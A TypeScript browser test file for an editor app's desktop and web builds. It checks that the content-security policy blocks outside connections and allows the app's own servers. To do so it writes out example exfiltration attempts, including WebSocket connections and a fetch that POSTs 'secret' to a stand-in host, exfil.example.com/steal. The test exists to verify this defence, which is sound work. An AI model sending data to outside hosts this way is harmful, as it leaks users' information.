// Covers the content-security policy of src/index.html (desktop, in the real host) and src/index.web.html (web).
import { resolve } from 'node:path';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startTestHost, type TestHost } from '../../../src/host/testing/test-host.js';
import { launchWebBrowser, openWebPage } from '../web/web-page.js';
import { ensurePageBuilt } from './page-host.js';

const pageFolder = resolve(import.meta.dirname, '../../../dist/editor/browser');

/** Addresses a page script could send what it read to; none of them is a server of the build. */
const ELSEWHERE = [
  { kind: 'socket', url: 'ws://exfil.example.com:8080/steal' },
  { kind: 'socket', url: 'wss://exfil.example.com/steal' },
  { kind: 'socket', url: 'ws://127.0.0.1:9/steal' },
  { kind: 'fetch', url: 'https://exfil.example.com/steal' },
  { kind: 'fetch', url: 'http://localhost:9/steal' },
  { kind: 'fetch', url: 'http://127.0.0.1:9/steal' },
];

/**
 * Opens each address as a page script would (a socket or a posted fetch) and answers the addresses the policy
 * refused, in the order tried; the allowed ones fail on the network, which the policy does not report.
 */
async function refusedConnections(page: Page, attempts: { kind: string; url: string }[]): Promise<string[]> {
  return page.evaluate(async (tries) => {
    const refused = new Set<string>();
    const listen = (event: SecurityPolicyViolationEvent) => {
      if (event.effectiveDirective === 'connect-src') refused.add(event.blockedURI);
    };
    document.addEventListener('securitypolicyviolation', listen);
    for (const { kind, url } of tries) {
      if (kind === 'socket') {
        try {
          new WebSocket(url).close();
        } catch {
          refused.add(url);
        }
      } else {
        void fetch(url, { method: 'POST', body: 'secret' }).catch(() => undefined);
      }
    }
    // Violations are reported a task after the attempt.
    await new Promise((done) => setTimeout(done, 300));
    document.removeEventListener('securitypolicyviolation', listen);
    const same = (a: string, b: string) => new URL(a).origin === new URL(b).origin;
    return tries.map((t) => t.url).filter((url) => [...refused].some((blocked) => same(blocked, url)));
  }, attempts);
}

describe("the page's connection sources", () => {
  it('refuse every server but the desktop build own ones, in the real host', async () => {
    ensurePageBuilt();
    const t: TestHost = await startTestHost({ pageFolder });
    try {
      const launcher = await t.ready(t.launcherPage());
      await launcher.getByText('No recent project').waitFor();
      // The loopback file server's own origin, written into the served policy by the host.
      const loopback = await launcher.evaluate(
        () =>
          /http:\/\/127\.0\.0\.1:\d+/.exec(
            document.querySelector('meta[http-equiv="Content-Security-Policy"]')!.getAttribute('content')!,
          )?.[0],
      );
      expect(loopback).toMatch(/^http:\/\/127\.0\.0\.1:\d+$/);
      const allowed = [
        { kind: 'fetch', url: `${loopback}/x` },
        { kind: 'fetch', url: new URL('/assets/favicon/favicon-16x16.png', launcher.url()).href },
        { kind: 'socket', url: 'wss://collab.vorkel.dev/socket.io/' },
      ];
      const refused = await refusedConnections(launcher, [...ELSEWHERE, ...allowed]);
      expect(refused).toEqual(ELSEWHERE.map((e) => e.url));
    } finally {
      await t.stop();
    }
  });

  describe('in the web build', () => {
    let browser: Browser;
    beforeAll(async () => {
      browser = await launchWebBrowser();
    });
    afterAll(async () => {
      await browser?.close();
    });

    it("refuse every server but the web build's own ones and its local development ports", async () => {
      const web = await openWebPage(browser, '/launcher');
      try {
        await web.page.locator('app-root router-outlet').waitFor({ state: 'attached' });
        const allowed = [
          { kind: 'socket', url: 'wss://collab.vorkel.dev/socket.io/' },
          { kind: 'socket', url: 'ws://localhost:3054/socket.io/' },
          { kind: 'fetch', url: 'https://account.vorkel.dev/api/trpc' },
        ];
        const refused = await refusedConnections(web.page, [...ELSEWHERE, ...allowed]);
        expect(refused).toEqual(ELSEWHERE.map((e) => e.url));
      } finally {
        await web.context.close();
      }
    });
  });
});
